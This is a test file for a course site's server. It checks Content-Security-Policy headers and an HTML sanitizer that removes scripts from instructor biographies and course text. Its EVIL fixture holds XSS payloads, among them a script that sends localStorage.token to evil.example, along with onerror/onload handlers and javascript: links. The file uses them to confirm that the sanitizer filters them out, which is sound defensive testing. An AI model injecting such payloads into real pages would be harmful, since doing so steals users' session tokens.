import crypto from 'node:crypto';
import fs from 'node:fs';
import path from 'node:path';
import Database from 'better-sqlite3';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { sanitizeHtml } from '../../../server/src/util/html_sanitize';
import { BASE, startHarness, tempDir, type Harness } from '../server_harness';

let h: Harness;
let webDir: string;
beforeAll(async () => {
  webDir = tempDir();
  fs.writeFileSync(path.join(webDir, 'index.html'), '<!doctype html><div id="root"></div><script src="/_expo/static/js/web/index.js" defer></script>');
  h = await startHarness({ webDir });
});
afterAll(async () => {
  await h.close();
  fs.rmSync(webDir, { recursive: true, force: true });
});

/** A policy header as directive name -> its sources. */
function directives(header: string | null): Record<string, string[]> {
  expect(header).toBeTruthy();
  // "script-src 'self' https:; object-src 'none'" becomes script-src with two sources and
  // object-src with one. The sources keep their order, so the toEqual checks below depend on it.
  return Object.fromEntries(header!.split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...sources]) => [name, sources]));
}

/**
 * A hash source covers the exact text between the tags. One changed space gives another hash, and
 * the browser then blocks the script.
 */
const sha = (script: string) => `'sha256-${crypto.createHash('sha256').update(script).digest('base64')}'`;
/**
 * Only tags without attributes match, which leaves out scripts loaded through src. The lazy body
 * stops at the first closing tag, so two scripts give two entries.
 */
const inlineScripts = (html: string) => [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((m) => m[1] as string);

describe('the web app page', () => {
  it.each([['/'], ['/course-details']])('%s allows no plugins, no framing by other sites and no eval; its frames may show what lessons and web pages embed', async (route) => {
    const res = await fetch(h.url + route, { headers: { accept: 'text/html' } });
    expect(await res.text()).toContain('id="root"');
    const d = directives(res.headers.get('content-security-policy'));
    expect(d['script-src']).toEqual(["'self'", "'unsafe-inline'", 'https:', 'http:', 'data:', 'blob:']);
    expect(d['script-src']).not.toContain("'unsafe-eval'");
    expect(d['object-src']).toEqual(["'none'"]);
    expect(d['frame-ancestors']).toEqual(["'self'"]);
    // Lessons and the in-app web page show any site; a picked picture is read from a blob: address.
    expect(d['connect-src']).toEqual(['*', 'data:', 'blob:']);
    expect(d['frame-src']).toEqual(['*', 'data:', 'blob:']);
  });
});

describe('server pages on the app\'s origin', () => {
  const pages = [
    ['site:/blog/'], ['site:/blog/five-habits/'], ['site:/how-to-join-course/'], ['site:/courses/start-here-learning-on-corvanta/'],
    ['site:/instructors/nobody/'], ['site:/checkout/?source=app&app=123'],
  ];

  it.each(pages)('%s allows exactly its own inline scripts', async (route) => {
    const res = await h.call('GET', route);
    expect(res.headers.get('content-type')).toContain('text/html');
    const d = directives(res.headers.get('content-security-policy'));
    const scripts = inlineScripts(res.text);
    // The hashes must stand in page order with nothing added, so a script put into a page without
    // its hash in the header fails here.
    expect(d['script-src']).toEqual(scripts.length ? scripts.map(sha) : ["'none'"]);
    expect(d['default-src']).toEqual(["'none'"]);
    expect(d['form-action']).toEqual(["'self'", h.url]);
    // Handlers in attributes would need a looser policy; the pages have none.
    expect(res.text).not.toMatch(/\son[a-z]+=/i);
  });

  it('the payment site\'s pages carry the same kind of policy', async () => {
    const res = await fetch(`${h.server.paypalUrl}/checkoutnow?order=1&key=x`);
    const d = directives(res.headers.get('content-security-policy'));
    expect(d['script-src']).toEqual(["'none'"]);
    // The payment site has an address of its own, so its forms are tied to that one and not to
    // h.url.
    expect(d['form-action']).toEqual(["'self'", h.server.paypalUrl]);
  });
});

describe('written HTML shown on the site', () => {
  const EVIL = '<p>Teaches <b>type</b> &amp; colour.</p><script>fetch("//evil.example/?"+localStorage.token)</script>' +
    '<img src=x onerror="alert(1)"><a href="javascript:alert(2)">me</a><a href="https://ok.example/x?a=1&amp;b=2" onclick="x()">site</a>' +
    '<iframe src="//evil.example"></iframe><svg onload="alert(3)"><script>alert(4)</script></svg><p>End</p>';

  // Writing to the file goes round any check made on input, so a clean page shows that the text is
  // filtered on its way out.
  function setText(sql: string, ...args: unknown[]): void {
    const db = new Database(`${h.dataDir}/corvanta.sqlite`);
    db.prepare(sql).run(...args);
    db.close();
  }

  it('an instructor\'s biography and position are shown without their scripts', async () => {
    const db = new Database(`${h.dataDir}/corvanta.sqlite`, { readonly: true });
    const login = (db.prepare('SELECT login FROM users WHERE is_instructor = 1 LIMIT 1').get() as { login: string }).login;
    db.close();
    setText('UPDATE users SET description = ?, position = ? WHERE login = ?', EVIL, '<script>alert(5)</script>Designer', login);
    const res = await h.call('GET', `site:/instructors/${login}/`);
    expect(res.status).toBe(200);
    expect(res.text).not.toMatch(/<script>alert|<img|<iframe|<svg|onerror|onload|onclick|javascript:/i);
    expect(res.text).toContain('<p>Teaches <b>type</b> &amp; colour.</p>');
    expect(res.text).toContain('<a href="https://ok.example/x?a=1&amp;b=2" rel="nofollow noopener">site</a>');
    // The position is plain text: its tags are escaped and stay visible. The biography is HTML:
    // allowed tags stay, and a script goes together with its content.
    expect(res.text).toContain('&lt;script&gt;alert(5)&lt;/script&gt;Designer');
    expect(res.text).toContain('<p>End</p>');
  });

  it('a course description and title are shown without their scripts', async () => {
    setText("UPDATE courses SET description = ?, title = ? WHERE slug = 'start-here-learning-on-corvanta'", EVIL, 'Start <script>alert(6)</script>Here');
    const res = await h.call('GET', 'site:/courses/start-here-learning-on-corvanta/');
    expect(res.text).not.toMatch(/<script>alert|<img|<iframe|<svg|onerror|onload|javascript:/i);
    // The title loses the script and its content, so "Start " and "Here" close up to "Start Here".
    expect(res.text).toContain('<h1>Start Here</h1>');
    expect(res.text).toContain('<b>type</b>');
  });

  // Text that does not form a complete tag is escaped rather than dropped. In the first row the
  // open "<b" runs only to the next "<" and becomes text, then the script is removed with its
  // content. Links with a refused scheme keep their tag but lose the href.
  it.each([
    ['a tag left open', 'a <b onclick="x()" <script>y()</script>', 'a &lt;b onclick="x()" '],
    ['a lone "<"', '1 < 2 and 3 > 2', '1 &lt; 2 and 3 &gt; 2'],
    ['a closing script tag only', 'x</script><p>y</p>', 'x<p>y</p>'],
    ['an uppercase script', '<SCRIPT>alert(1)</SCRIPT>z', 'z'],
    ['a data: link', '<a href="data:text/html,hi">d</a>', '<a>d</a>'],
    ['a script inside an attribute', '<a href="data:text/html,<script>alert(1)</script>">d</a>', '&lt;a href="data:text/html,"&gt;d</a>'],
    ['a spaced-out scheme', '<a href="java\tscript:alert(1)">d</a>', '<a>d</a>'],
  ])('sanitising %s', (_name, input, output) => {
    expect(sanitizeHtml(input)).toBe(output);
  });

  it('sanitising takes linear time', () => {
    const t0 = performance.now();
    // None of these inputs has a closing ">". Searching to the end from each of 200,000 "<" would
    // take about 20 billion steps, far beyond the limit below.
    sanitizeHtml('<a'.repeat(100_000));
    sanitizeHtml('<'.repeat(200_000));
    sanitizeHtml(`<p ${'x'.repeat(200_000)}`);
    expect(performance.now() - t0).toBeLessThan(2000);
  });
});

it('REST answers are JSON and carry no page policy, only the one that runs nothing', async () => {
  const res = await fetch(`${h.url}${BASE}/categories`);
  expect(res.headers.get('content-type')).toContain('application/json');
  expect(res.headers.get('content-security-policy')).toBe("default-src 'none'; style-src 'unsafe-inline'; sandbox");
});
